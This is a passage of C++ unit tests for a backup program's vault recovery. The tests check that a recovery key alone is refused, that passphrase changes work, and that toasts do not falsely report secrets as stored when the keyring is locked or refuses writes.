    // Closing the dialog without a choice counts as Cancel and is reported in the same words.
    EXPECT_EQ(refusal(adopt("Docs", third, std::nullopt)), "Nothing was added: \u201CDocs\u201D is as it was.");
    EXPECT_EQ(f.vm->plans().size(), 2u);
}

// By recovery key alone the vault would open this once and never again for the plan: its snapshot
// list showed none and a passphrase error right after "2 snapshots ready to restore". The new
// passphrase is asked for instead, before anything is opened or added.
TEST(StudioVaultRecovery, ARecoveryKeyWithoutANewPassphraseIsRefused) {
    StudioFixture f;
    const BackupPlan original = f.addPlan("Docs");
    f.start();
    backUp(f, original);
    const std::string recoveryKey = *f.store->loadRecoveryKey(original.id);
    // Counts how often work has reached the gate so far, so that the check below can show that no
    // vault was opened.
    const int openings = f.gate->arrivals();

    std::exception_ptr error;
    ASSERT_TRUE(f.drainCall([&](auto done) {
        f.vm->adoptExistingVault("Recovered", original.destination, "", recoveryKey, "", "",
                                 [&error, done](std::exception_ptr e) {
                                     error = e;
                                     done();
                                 });
    }));
    ASSERT_TRUE(error);
    try {
        std::rethrow_exception(error);
    } catch (const std::exception& refusal) {
        EXPECT_TRUE(std::string(refusal.what()).starts_with("Set a new vault passphrase")) << refusal.what();
    }
    EXPECT_EQ(f.vm->plans().size(), 1u);
    EXPECT_EQ(f.store->loadPlans().size(), 1u);
    // An unchanged count proves the order: the missing passphrase is noticed before the vault is
    // touched, not after a successful opening.
    EXPECT_EQ(f.gate->arrivals(), openings);
    EXPECT_FALSE(f.sawToast("Vault adopted", false));
}

TEST(StudioVaultRecovery, ARefusedSecretStoreIsSaidNotClaimedSaved) {
    StudioFixture f;
    const BackupPlan original = f.addPlan("Docs");
    f.start();
    backUp(f, original);
    // Has to be read now, because the store set up below keeps no secrets and the passphrase
    // change needs this key.
    const std::string recoveryKey = *f.store->loadRecoveryKey(original.id);
    // The view model is destroyed before the store is exchanged, so none is left working with the
    // old one; f.start() then creates a new one.
    f.vm.reset();
    forgetPlanOfTheVault(f, original);
    f.store = f.makeStore(std::make_shared<vael::test::RefusingSecrets>());
    f.start();

    bool finished = false;
    std::exception_ptr error;
    f.vm->adoptExistingVault("Recovered", original.destination, "correct horse battery", "", "", "",
                             [&](std::exception_ptr e) {
                                 error = e;
                                 finished = true;
                             });
    ASSERT_TRUE(f.drain([&] { return finished; }));
    // No error although nothing could be stored: the vault was opened and adopted, so just the
    // toast tells of the missing secrets.
    ASSERT_FALSE(error);
    EXPECT_TRUE(f.sawToast("Vault adopted, but its secrets are not stored", true));
    EXPECT_FALSE(f.sawToast("Vault adopted: ", false));

    finished = false;
    // The current passphrase is left out and the recovery key proves access instead, so the change
    // does not need anything from the secret store.
    f.vm->rotateOrResetPassphrase(f.vm->plans().front(), std::nullopt, recoveryKey, "fresh", [&](std::exception_ptr e) {
        error = e;
        finished = true;
    });
    ASSERT_TRUE(f.drain([&] { return finished; }));
    ASSERT_FALSE(error);
    EXPECT_TRUE(f.sawToast("Vault passphrase updated, but not stored in the secret store", true));
    EXPECT_FALSE(f.sawToast("saved to the secret store", false));
}

// The session's secret store with its keyring locked (as a screen lock leaves it): adoption and a
// passphrase change go through, and their toasts say the secrets are not stored instead of
// claiming them saved; nothing is stored behind the lock.
TEST(StudioVaultRecovery, ALockedKeyringIsSaidNotClaimedSaved) {
    // Outside a private keyring the test starts itself again inside one and returns with that
    // result. The body below locks the keyring, which must not happen to the one of the running
    // session.
    if (!vael::test::insidePrivateKeyring()) {
        VAEL_REQUIRE_SERVICE(keyring, "VAEL_TEST_KEYRING");
        (void)keyring;
        EXPECT_TRUE(vael::test::runThisTestOnPrivateKeyring());
        return;
    }
    // Removes the test backend, so the store works with the real secret service of this private
    // session.
    VaelKeychainStore::setBackendForTesting(nullptr);
    StudioFixture f;
    const BackupPlan original = f.addPlan("Docs");
    f.start();
    backUp(f, original);
    const std::string recoveryKey = *f.store->loadRecoveryKey(original.id);
    f.vm.reset();
    forgetPlanOfTheVault(f, original);
    f.store = f.makeStore(nullptr);
    f.start();
    // Locked only after the backup and the restart, so the recovery key could still be read and
    // the lock affects the adoption and the change alone.
    ASSERT_TRUE(vael::test::lockKeyring());

    bool finished = false;
    std::exception_ptr error;
    f.vm->adoptExistingVault("Recovered", original.destination, "correct horse battery", "", "", "",
                             [&](std::exception_ptr e) {
                                 error = e;
                                 finished = true;
                             });
    ASSERT_TRUE(f.drain([&] { return finished; }));
    ASSERT_FALSE(error);
    ASSERT_EQ(f.vm->plans().size(), 1u);
    const BackupPlan adopted = f.vm->plans().front();
    EXPECT_EQ(adopted.name, "Recovered");
    EXPECT_TRUE(f.sawToast("Vault adopted, but its secrets are not stored in the secret store: ", true));
    EXPECT_FALSE(f.sawToast("Vault adopted: ", false));

    finished = false;
    f.vm->rotateOrResetPassphrase(adopted, std::nullopt, recoveryKey, "fresh words", [&](std::exception_ptr e) {
        error = e;
        finished = true;
    });
    ASSERT_TRUE(f.drain([&] { return finished; }));
    ASSERT_FALSE(error);
    EXPECT_TRUE(f.sawToast("Vault passphrase updated, but not stored in the secret store: ", true));
    EXPECT_FALSE(f.sawToast("saved to the secret store", false));

    // Unlocked again, the store holds nothing for the adopted vault; the new passphrase opens it.
    ASSERT_TRUE(vael::test::unlockKeyring());
    // Shows that the toast was right: nothing was written while the keyring was locked, nor added
    // later when it opened.
    EXPECT_EQ(f.store->loadVaultPassphrase(adopted.id), std::nullopt);
    const StandardRepositoryOpener opener;
    // Stored by hand because prepareVault() takes the passphrase from the store. That the vault
    // then opens proves the change was made in the vault itself.
    f.store->saveVaultPassphrase("fresh words", adopted.id);
    PreparedVault prepared = prepareVault(adopted, *f.store, opener);
    EXPECT_NO_THROW(VaultAccess::openVault(*prepared.backend, prepared.passphrase));
    f.store->deleteAllSecrets(adopted.id);
}

TEST(StudioVaultRecovery, AdoptAndRotateKeepTheirSecretsInTheSessionSecretStore) {
    VAEL_REQUIRE_SERVICE(keyring, "VAEL_TEST_KEYRING");
    (void)keyring;
    // Without a test backend the secrets go to the session's real service, which is why the test
    // needs that service to be present.
    VaelKeychainStore::setBackendForTesting(nullptr);
    StudioFixture f;
    // The store on the session's own secret service, as the program has it.
    f.store = f.makeStore(nullptr);
    const BackupPlan original = f.addPlan("Docs");
    f.start();
    backUp(f, original);
    forgetPlanOfTheVault(f, original);

    bool finished = false;
    std::exception_ptr error;
    f.vm->adoptExistingVault("Recovered", original.destination, "correct horse battery", "", "", "",
                             [&](std::exception_ptr e) {
                                 error = e;
                                 finished = true;
                             });
    ASSERT_TRUE(f.drain([&] { return finished; }));
    ASSERT_FALSE(error);
    const BackupPlan adopted = f.vm->plans().front();
    // Stored under the new plan's id, although the secrets of the forgotten plan are still there
    // under the old one.
    EXPECT_EQ(f.store->loadVaultPassphrase(adopted.id), std::optional<std::string>("correct horse battery"));

    finished = false;
    f.vm->rotateOrResetPassphrase(adopted, std::string("correct horse battery"), std::nullopt, "staple",
                                  [&](std::exception_ptr e) {
                                      error = e;
                                      finished = true;
                                  });
    ASSERT_TRUE(f.drain([&] { return finished; }));
    ASSERT_FALSE(error);
    EXPECT_EQ(f.store->loadVaultPassphrase(adopted.id), std::optional<std::string>("staple"));
    EXPECT_TRUE(f.sawToast("Vault passphrase updated & saved", false));
    // The service outlives the test, so the secrets have to be deleted by hand. Both ids are
    // needed, because forgetting the first plan left its secrets in place.
    f.store->deleteAllSecrets(original.id);
    f.store->deleteAllSecrets(adopted.id);
}
